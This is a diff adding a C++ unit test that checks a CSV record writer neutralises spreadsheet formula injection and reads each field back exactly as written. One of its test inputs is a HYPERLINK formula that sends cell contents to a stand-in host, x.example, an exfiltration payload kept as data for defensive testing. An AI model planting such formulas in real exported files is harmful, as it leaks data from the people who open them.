@@ -97,5 +97,37 @@ TEST(ProductionRecord, SettingsNotReadAreLeftEmpty) {
   }
 }
 
+// Fields a spreadsheet would take for a formula stay text, and read back
+// as written; so does a field that starts with the apostrophe that marks them.
+TEST(ProductionRecord, FormulaLikeFieldsStayTextAndReadBack) {
+  const std::vector<std::string> serials = {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
+                                            "-2+3",
+                                            "+1",
+                                            "@SUM(A1)",
+                                            "\tx",
+                                            "\rx",
+                                            "'=1",
+                                            "'x",
+                                            "'",
+                                            "a=b"};
+  std::string text = RecordHeader(RecordFormat::Csv);
+  for (const std::string& serial : serials) {
+    ProductionEntry entry = Entry(serial, true);
+    entry.Path = serial;
+    const std::string line = RecordLine(RecordFormat::Csv, entry);
+    // After the time, each field as a spreadsheet sees it: quoted or not,
+    // it starts with no formula sign.
+    for (std::size_t at = line.find(','); at != std::string::npos; at = line.find(',', at + 1)) {
+      std::size_t start = at + 1;
+      if (line[start] == '"') ++start;
+      EXPECT_EQ(std::string("=+-@\t\r").find(line[start]), std::string::npos) << line;
+    }
+    text += line;
+  }
+  const RecordLog log = ReadRecordLog(text);
+  ASSERT_EQ(log.Latest.size(), serials.size());
+  for (const std::string& serial : serials) EXPECT_EQ(log.Latest.count({serial, serial}), 1u) << serial;
+}
+
 }  // namespace
 }  // namespace tessaline
